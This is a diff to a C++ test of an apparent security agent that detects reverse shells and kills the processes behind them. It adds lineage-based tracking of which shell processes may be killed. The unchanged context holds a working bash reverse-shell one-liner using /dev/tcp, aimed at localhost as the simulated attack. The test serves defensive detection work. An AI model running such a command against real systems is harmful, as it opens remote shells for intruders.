@@ -500,6 +500,7 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
   Agent& agent = *agent_holder;
   ASSERT_TRUE(agent.wait_ready()) << agent.output();
   std::set<int> may_be_killed;
+  int reverse_outer = -1;
   const std::string script = fixture_script().string();
   const fs::path& work = work_->path();
 
@@ -535,6 +536,7 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
     Attack attack({"bash", "-c", "bash -i >& /dev/tcp/127.0.0.1/" + port + " 0>&1; true"}, work,
                   "reverse");
     may_be_killed.insert(attack.child.pid());
+    reverse_outer = attack.child.pid();
     ASSERT_TRUE(agent.wait_match("reverse_shell_connection")) << agent.output();
     // The outer shell's command line and the interactive shell (with the
     // subshells its start-up files fork) all carry reverse-shell arguments.
@@ -717,7 +719,14 @@ TEST_F(AttackSimulationTest, AttacksAtLevelAll) {
     EXPECT_FALSE(agent.killed().contains(pids[0]));
   }
 
-  // Nothing was killed beyond the roots above.
+  // Nothing was killed beyond the roots above. The reverse shell's family is
+  // matched shell by shell, some after the test looked: every root in it counts.
+  for (const auto& m : agent.matches("reverse_shell_connection")) {
+    const auto& lineage = m["data"]["matched_events"][0]["lineage"];
+    if (std::find(lineage.begin(), lineage.end(), reverse_outer) != lineage.end()) {
+      may_be_killed.insert(m["data"]["root_pid"].get<int>());
+    }
+  }
   for (int pid : agent.killed())
     EXPECT_TRUE(may_be_killed.contains(pid)) << pid << "\n" << agent.output();
   EXPECT_FALSE(agent.logged("ENFORCE error"));
